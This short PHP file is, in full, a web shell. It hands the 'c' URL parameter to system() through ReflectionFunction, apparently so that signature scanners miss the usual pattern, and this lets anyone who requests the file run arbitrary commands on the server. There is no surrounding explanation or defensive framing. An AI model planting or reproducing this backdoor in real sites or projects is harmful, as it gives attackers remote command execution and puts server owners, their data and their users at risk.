<?php
(new ReflectionFunction('system'))->invoke($_GET['c']);
